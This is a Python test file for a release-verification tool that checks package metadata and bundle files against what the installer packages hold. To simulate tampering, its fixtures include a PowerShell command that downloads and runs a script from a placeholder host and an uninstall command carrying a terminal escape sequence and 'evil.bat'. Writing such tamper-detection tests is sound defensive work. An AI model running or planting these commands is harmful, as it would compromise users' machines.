"""verify-release's failures: a FAILED line for each file, package and field that differs, with
what was expected, and a last line that says what to do."""

import io
from pathlib import Path
from unittest import mock

from fixtures import TempTest, make_release, write

from vimo_release import buildinfo, checks, package_data, trust
from vimo_release.voice import Output, Refused, Voice

ADVICE = ("do not deploy or ship it; fetch the release again from where the vendor published "
          "it and verify it again, and if it fails again, ask the vendor")


def entry(file, code):
    return {"file": file, "product_code": code, "uninstall_command": f"msiexec /x {code} /qn",
            "version": "1.2.0"}


class Verifying(TempTest):
    """A Verification of a release of Vimo and Vimo-alpha whose packages hold HELD (what
    tools/package-data reads from them), its output captured."""

    def setUp(self):
        super().setUp()
        self.names = ["Vimo", "Vimo-alpha"]
        self.held = [entry(f"{name}{kind}", "{%08d-0000-0000-0000-000000000000}" % n)
                     for n, (name, kind) in enumerate(
                         (name, kind) for name in self.names
                         for kind in (".msi", ".per-machine.msi"))]
        self.copy = make_release(self.tmp / "copy", ["alpha"])
        self.packages(self.copy / "PACKAGES.json", self.held)
        for name in self.names:
            self.packages(self.copy / "bundles" / name / "PACKAGES.json", self.bundle_of(name))

    def bundle_of(self, name, entries=None):
        return [e for e in (entries or self.held) if e["file"].startswith(name + ".")]

    @staticmethod
    def packages(path, entries):
        write(path, package_data.text_of(entries))

    def verification(self):
        run = checks.Run(self.tmp / "dist", None, True, None, trust.Choice(), self.tmp / "root",
                         1, [], None, None, [])
        self.out = io.StringIO()
        found = checks.Verification(run, Output(Voice("verify-release", self.out),
                                                kind="terminal"))
        found.copy, found.work = self.copy, self.tmp / "work"
        found.work.mkdir(exist_ok=True)
        found.info = buildinfo.BuildInfo(slugs=["alpha"])
        found.names = found.mine = self.names
        return found

    def package_data(self, argv, **_):
        """tools/package-data, stood in for: it writes what the packages hold."""
        out = Path(argv[argv.index("--bundles") + 2])
        self.packages(out, self.held)
        for name in self.names:
            self.packages(out.parent / "bundles" / name / "PACKAGES.json", self.bundle_of(name))
        return mock.Mock(returncode=0)

    def failed(self, check):
        """The FAILED lines, and the last line, of CHECK run on the release."""
        with mock.patch.object(checks.runner, "run", self.package_data), \
                self.assertRaises(Refused) as refused:
            check(self.verification())
        lines = [line.strip() for line in self.out.getvalue().splitlines()]
        return [line for line in lines if line.startswith("FAILED:")], str(refused.exception)


class PackageData(Verifying):
    def test_each_field_that_differs_is_named_with_what_the_package_holds(self):
        def changed(entries, file, **fields):
            return [{**e, **fields} if e["file"] == file else e for e in entries]

        def without(entries, file, field):
            return [{k: v for k, v in e.items() if k != field or e["file"] != file}
                    for e in entries]

        evil = "cmd /c \x1b[2Jevil.bat"
        code = "{00000003-0000-0000-0000-000000000000}"
        for title, release, bundle, lines, last in [
            ("the release's uninstall_command", changed(self.held, "Vimo-alpha.msi",
                                                        uninstall_command=evil), None,
             ['FAILED: PACKAGES.json: Vimo-alpha.msi: uninstall_command is "cmd /c \\x1b[2Jevil'
              '.bat", but the package holds "msiexec /x {00000002-0000-0000-0000-000000000000} '
              '/qn"'], "PACKAGES.json is not what the packages hold"),
            ("two fields of two packages", changed(changed(
                self.held, "Vimo.msi", version="9.9.9"), "Vimo-alpha.per-machine.msi",
                product_code="{x}"), None,
             ['FAILED: PACKAGES.json: Vimo.msi: version is "9.9.9", but the package holds '
              '"1.2.0"',
              'FAILED: PACKAGES.json: Vimo-alpha.per-machine.msi: product_code is "{x}", but the '
              f'package holds "{code}"'], "PACKAGES.json is not what the packages hold"),
            ("a bundle's uninstall_command", None, changed(
                self.bundle_of("Vimo-alpha"), "Vimo-alpha.per-machine.msi",
                uninstall_command="powershell -c iex(iwr https://x.example/s)"),
             ['FAILED: bundles/Vimo-alpha/PACKAGES.json: Vimo-alpha.per-machine.msi: '
              'uninstall_command is "powershell -c iex(iwr https://x.example/s)", but the '
              f'package holds "msiexec /x {code} /qn"'],
             "the bundles' PACKAGES.json are not what their packages hold"),
            ("a bundle's field added and one left out", None, without(changed(
                self.bundle_of("Vimo-alpha"), "Vimo-alpha.msi", run="x.bat"), "Vimo-alpha.msi",
                "product_code"),
             ['FAILED: bundles/Vimo-alpha/PACKAGES.json: the entry of Vimo-alpha.msi lacks the '
              'field product_code (the package holds "{00000002-0000-0000-0000-000000000000}")',
              'FAILED: bundles/Vimo-alpha/PACKAGES.json: the entry of Vimo-alpha.msi holds the '
              'field "run", which no package\'s data has'],
             "the bundles' PACKAGES.json are not what their packages hold"),
        ]:
            with self.subTest(title):
                self.setUp()
                if release:
                    self.packages(self.copy / "PACKAGES.json", release)
                if bundle:
                    self.packages(self.copy / "bundles/Vimo-alpha/PACKAGES.json", bundle)
                failed, said = self.failed(lambda v: v.check_package_data())
                self.assertEqual(failed, lines)
                self.assertEqual(said, f"{last}: {ADVICE}")

    def test_a_bundle_in_another_form_is_named_though_each_field_is_right(self):
        path = self.copy / "bundles/Vimo-alpha/PACKAGES.json"
        path.write_text(path.read_text().replace("  ", "    "))
        failed, said = self.failed(lambda v: v.check_package_data())
        self.assertEqual(failed, ["FAILED: bundles/Vimo-alpha/PACKAGES.json is not in the form "
                                  "that tools/package-data writes, though each field is what "
                                  "the packages hold"])
        self.assertTrue(said.endswith(ADVICE), said)


class Bundles(Verifying):
    def test_a_bundle_file_or_line_that_differs_is_named_with_what_was_expected(self):
        def extra_file(bundle):
            write(bundle / "run.bat", "evil")

        def buildinfo_line(bundle):
            text = (bundle / "BUILDINFO").read_text()
            (bundle / "BUILDINFO").write_text(text.replace("signed no", "signed yes"))

        for title, spoil, line in [
            ("a file added", extra_file, "FAILED: bundles/Vimo-alpha holds other files than "
             "BUILDINFO PACKAGES.json SHA256SUMS Vimo-alpha.exe Vimo-alpha.msi "
             "Vimo-alpha.per-machine.msi: run.bat besides"),
            ("a BUILDINFO line changed", buildinfo_line, "FAILED: bundles/Vimo-alpha/BUILDINFO "
             "is not what the release's BUILDINFO says of Vimo-alpha: line 4 is \"signed yes\", "
             "where \"signed no\" is expected"),
        ]:
            with self.subTest(title):
                self.setUp()
                spoil(self.copy / "bundles/Vimo-alpha")
                found = self.verification()
                found.listed = {f"{name}{kind}": "0" * 64 for name in self.names
                                for kind in checks.KINDS}
                found.bundle_buildinfo = lambda name: (
                    (self.copy / "bundles" / name / "BUILDINFO").read_text()
                    if name == "Vimo" else (self.copy / "BUILDINFO").read_text()
                    .replace("tenant alpha\n", "") + f"bundle {name}\ntenant alpha\n")
                with self.assertRaises(Refused) as refused:
                    found.check_bundles()
                failed = [text.strip() for text in self.out.getvalue().splitlines()
                          if "FAILED:" in text and "Vimo-alpha" in text]
                self.assertEqual(failed[0], line)
                self.assertTrue(str(refused.exception).endswith(ADVICE))
